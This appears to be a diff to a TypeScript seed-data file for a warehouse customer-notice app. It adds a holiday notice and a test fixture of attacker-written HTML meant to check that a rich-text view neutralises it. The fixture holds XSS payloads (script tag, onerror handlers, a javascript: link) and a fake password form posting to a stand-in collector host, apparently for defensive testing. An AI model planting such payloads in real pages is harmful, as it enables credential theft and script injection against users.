@@ -12,10 +12,21 @@ function daysAgo(days: number, hour: number): number {
 
 const pad = (n: number, width = 4) => String(n).padStart(width, '0')
 
+// A picture that travels inside the announcement, as the operator's editor embeds them.
+const HOLIDAY_PICTURE = `data:image/svg+xml;base64,${Buffer.from(
+  '<svg xmlns="http://www.w3.org/2000/svg" width="320" height="120" viewBox="0 0 320 120">' +
+    '<rect width="320" height="120" rx="8" fill="#0061d8"/>' +
+    '<rect x="24" y="30" width="60" height="60" rx="6" fill="#fff" opacity="0.9"/>' +
+    '<path d="M40 70h28M40 56h28M40 42h28" stroke="#0061d8" stroke-width="4"/>' +
+    '<circle cx="250" cy="60" r="30" fill="#ffd54f"/></svg>',
+).toString('base64')}`
+
 const SYSTEM_TOPICS: [string, string][] = [
   [
     '关于春节期间仓库作业时间调整的通知',
-    '<p>各位客户：</p><p>春节期间（除夕至正月初三）仓库暂停<strong>大厅入库</strong>与现场出库作业，正月初四起恢复正常。请提前安排货物进出库计划。</p>',
+    '<p>各位客户：</p><p>春节期间（除夕至正月初三）仓库暂停<strong>大厅入库</strong>与现场出库作业，正月初四起恢复正常。请提前安排货物进出库计划。</p>' +
+      `<p><img src="${HOLIDAY_PICTURE}" alt="春节作业安排"></p>` +
+      '<p>作业时间详见<a href="https://www.kelvara.example/notices/spring-festival">春节作业安排</a>。</p>',
   ],
   [
     '关于冷库年度安全检查的公告',
@@ -125,6 +136,24 @@ function customerNotices(seed: number, count: number): CustomerNotice[] {
   return list
 }
 
+/**
+ * A notice whose content an attacker wrote: every trick a rich-text view must defuse, around a
+ * text the user must still be able to read.
+ */
+export const HOSTILE_NOTICE = {
+  uuid: 'CN-HOSTILE',
+  title: '<img src=x onerror=alert(1)>温度异常提醒',
+  html:
+    '<p>冷库<strong>温度异常</strong>提醒：请核对在库货物。</p>' +
+    '<script>window.__hostile = "script"; alert("script")</script>' +
+    '<img src="data:image/png;base64,AAAA" onerror="window.__hostile = \'onerror\'">' +
+    '<p><a href="javascript:window.__hostile=\'link\'">查看详情</a></p>' +
+    '<style>body { display: none !important; } @import url("https://collector.invalid/x.css");</style>' +
+    '<form action="https://collector.invalid/steal" method="post"><input name="passwd" placeholder="请输入密码"><button>确认</button></form>' +
+    '<iframe src="https://collector.invalid/frame"></iframe>' +
+    '<p style="position:fixed;inset:0;background:#f00">遮挡层</p>',
+} as const
+
 /** Customer notices per company: how many, and how many of the newest are still unread. */
 const PER_CUSTOMER: [string, number, number][] = [
   [CUSTOMER_A, 24, 5],
@@ -153,4 +182,14 @@ export function seedNotices(db: Database): void {
       insertRead.run(`NR-${pad(serial)}`, uuid, cliUuid, i < unread ? '02' : '01')
     })
   })
+  // among the first company's newest, and unread, so that it shows on the first page
+  insertNotice.run(
+    HOSTILE_NOTICE.uuid,
+    CUSTOMER_A,
+    '02',
+    HOSTILE_NOTICE.title,
+    HOSTILE_NOTICE.html,
+    daysAgo(2, 9),
+  )
+  insertRead.run('NR-HOSTILE', HOSTILE_NOTICE.uuid, CUSTOMER_A, '02')
 }
